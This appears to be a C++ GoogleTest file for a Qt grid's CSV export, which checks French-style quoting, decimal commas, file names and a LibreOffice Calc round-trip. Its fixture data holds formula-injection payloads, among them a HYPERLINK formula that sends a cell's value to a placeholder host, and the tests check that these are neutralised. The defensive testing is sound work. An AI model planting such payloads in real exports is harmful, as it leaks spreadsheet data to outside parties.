// CSV export of a string grid: the fields as a French spreadsheet expects them, texts that
// would run as formulas kept as text, the context menu the program installs, and the file
// read back by LibreOffice Calc.
#include <filesystem>

#include <QApplication>
#include <QContextMenuEvent>
#include <QDate>
#include <QFileDialog>
#include <QLineEdit>
#include <QMenu>
#include <QProcess>
#include <QStandardPaths>
#include <QTest>
#include <QTimer>

#include <gtest/gtest.h>

#include "tests/support/TestUtils.h"
#include "tests/toolkit/GridMenuDriver.h"
#include "toolkit/TGridCsv.h"
#include "toolkit/TStringGrid.h"

namespace test_grid_csv {

namespace fs = std::filesystem;

namespace {

// A customer grid as the main window fills it: a fixed marker column, a title row.
void Fill(TStringGrid& Grid)
{
    const std::vector<std::vector<std::string>> Rows = {
        {"", "Client", "Societe", "Montant", "Note"},
        {">", "1001", "PHARMACIE DU CENTRE", "1975355,00", "payera; fin \"mars\""},
        {"", "1002", "PHARMACIE THÉRÈSE", "12.50", "deux\nlignes"},
        // Notes typed by anyone: a spreadsheet must not run them.
        {"", "1003", "=1+1", "-150,00", "=HYPERLINK(\"http://exemple.invalid/?\"&B2;\"voir\")"},
        {"", "1004", "@SUM(1;2)", "+33 6 12", "-2+3"},
    };
    Grid.SetColCount(5);
    Grid.SetRowCount(static_cast<int>(Rows.size()));
    for (int R = 0; R < Grid.RowCount(); ++R)
        for (int C = 0; C < 5; ++C)
            Grid.SetCells(C, R, Rows[static_cast<size_t>(R)][static_cast<size_t>(C)]);
}

} // namespace

TEST(GridCsv, FieldsAreQuotedOnlyWhenTheyMustAndDecimalsTakeAComma)
{
    const struct {
        std::string Cell, Field;
    } Cases[] = {
        {"PHARMACIE DU CENTRE", "PHARMACIE DU CENTRE"},
        {"1975355,00", "1975355,00"},
        {"12.50", "12,50"},
        {"-0.5", "-0,5"},
        {"12.03.2024", "12.03.2024"}, // a date, not a number
        {"FA10004.1", "FA10004.1"},
        {".5", ".5"},
        {"a;b", "\"a;b\""},
        {"dit \"oui\"", "\"dit \"\"oui\"\"\""},
        {"deux\nlignes", "\"deux\nlignes\""},
        {"retour\r", "\"retour\r\""},
        {"", ""},
        // Formula starters get an apostrophe unless the cell is a number.
        {"=1+1", "'=1+1"},
        {"+33 6 12", "'+33 6 12"},
        {"-2+3", "'-2+3"},
        {"@SUM(1)", "'@SUM(1)"},
        {"\tonglet", "'\tonglet"},
        {"\rretour", "\"'\rretour\""},
        {"=A1;B1", "\"'=A1;B1\""},
        {"-", "'-"},
        {"-150,00", "-150,00"},
        {"-12.50", "-12,50"},
        {"-3", "-3"},
        {"a=b", "a=b"},
    };
    for (const auto& C : Cases)
        EXPECT_EQ(CsvField(C.Cell), C.Field) << C.Cell;

    TStringGrid Grid;
    Fill(Grid);
    EXPECT_EQ(GridToCsv(Grid),
              "\xEF\xBB\xBF"
              "Client;Societe;Montant;Note\r\n"
              "1001;PHARMACIE DU CENTRE;1975355,00;\"payera; fin \"\"mars\"\"\"\r\n"
              "1002;PHARMACIE THÉRÈSE;12,50;\"deux\nlignes\"\r\n"
              "1003;'=1+1;-150,00;\"'=HYPERLINK(\"\"http://exemple.invalid/?\"\"&B2;\"\"voir\"\")\"\r\n"
              "1004;\"'@SUM(1;2)\";'+33 6 12;'-2+3\r\n");
    EXPECT_EQ(CsvExportName("Factures_0001").substr(0, 14), "Factures_0001_");
    EXPECT_EQ(CsvExportName("Paiements_FA/1:2").substr(0, 17), "Paiements_FA_1_2_");
    EXPECT_EQ(CsvExportName("Clients"), "Clients_" + QDate::currentDate().toString(Qt::ISODate).toStdString() + ".csv");
    EXPECT_FALSE(ExportGridToCsv(Grid, (fs::current_path() / "missing-dir" / "x.csv").string()));
}

// Right-click, "Exporter en CSV…", a file name: LibreOffice Calc, set for France, reads the
// file back with its accents, its quoted fields whole, its amounts as numbers and the texts
// that look like formulas as texts.
TEST(GridCsv, ContextMenuExportsAFileThatCalcReadsAsItStands)
{
    TStringGrid Grid;
    Fill(Grid);
    Grid.resize(400, 200);
    Grid.show();
    // A grid has no menu until its owner installs one.
    EXPECT_EQ(Grid.contextMenuPolicy(), Qt::DefaultContextMenu);
    std::string Reported;
    bool ReportedWritten = false;
    InstallCsvExport(
        &Grid, [] { return CsvExportName("Clients"); },
        [&](const std::string& File, bool Written) {
            Reported = File;
            ReportedWritten = Written;
        });

    // CSV first, the workbook beside it.
    const GridMenuDriver::TChoice Choice = GridMenuDriver::ChooseAndSave(Grid, 0, QStringLiteral("clients"));
    ASSERT_EQ(Choice.MenuTexts.size(), 2u);
    const std::string& MenuText = Choice.MenuTexts.front();
    const std::string& Proposed = Choice.Proposed;
    EXPECT_EQ(MenuText, "Exporter en CSV\xE2\x80\xA6");
    EXPECT_EQ(Proposed, CsvExportName("Clients"));
    const fs::path File = fs::current_path() / "clients.csv";
    ASSERT_TRUE(fs::exists(File));
    EXPECT_EQ(Reported, File.string());
    EXPECT_TRUE(ReportedWritten);
    EXPECT_EQ(TestUtils::ReadFile(File), GridToCsv(Grid));

    const QString Soffice = QStandardPaths::findExecutable(QStringLiteral("soffice"));
    ASSERT_FALSE(Soffice.isEmpty()) << "LibreOffice is needed: scripts/install-deps.sh --test";
    QProcess Office;
    // Field separator ";" (59), quote (34), UTF-8 (76), from line 1, language French (1036).
    Office.start(Soffice, {QStringLiteral("-env:UserInstallation=file://") +
                               QString::fromStdString(fs::absolute("lo-profile").string()),
                           QStringLiteral("--headless"), QStringLiteral("--infilter=CSV:59,34,76,1,,1036"),
                           QStringLiteral("--convert-to"), QStringLiteral("html:HTML (StarCalc)"),
                           QStringLiteral("--outdir"), QStringLiteral("out"), QString::fromStdString(File.string())});
    ASSERT_TRUE(Office.waitForFinished(240000)) << "LibreOffice did not finish";
    ASSERT_TRUE(fs::exists("out/clients.html")) << Office.readAll().toStdString();
    const std::string Html = TestUtils::ReadFile("out/clients.html");
    for (const std::string& Expected :
         {std::string("sdval=\"1975355\""), std::string("sdval=\"12.5\""), std::string(">PHARMACIE THÉRÈSE<"),
          std::string(">payera; fin &quot;mars&quot;<"), std::string(">Societe<"), std::string("sdval=\"-150\""),
          std::string(">'=1+1<"), std::string(">'@SUM(1;2)<"), std::string(">'-2+3<"), std::string(">'+33 6 12<"),
          std::string(">'=HYPERLINK(&quot;http://exemple.invalid/?&quot;&amp;B2;&quot;voir&quot;)<")})
        EXPECT_NE(Html.find(Expected), std::string::npos) << Expected << "\n" << Html;
    // Nothing ran: no computed value, no link.
    for (const std::string& Unexpected :
         {std::string("sdval=\"2\""), std::string("sdval=\"3\""), std::string("sdval=\"1\""), std::string("<a href")})
        EXPECT_EQ(Html.find(Unexpected), std::string::npos) << Unexpected << "\n" << Html;
}

} // namespace test_grid_csv
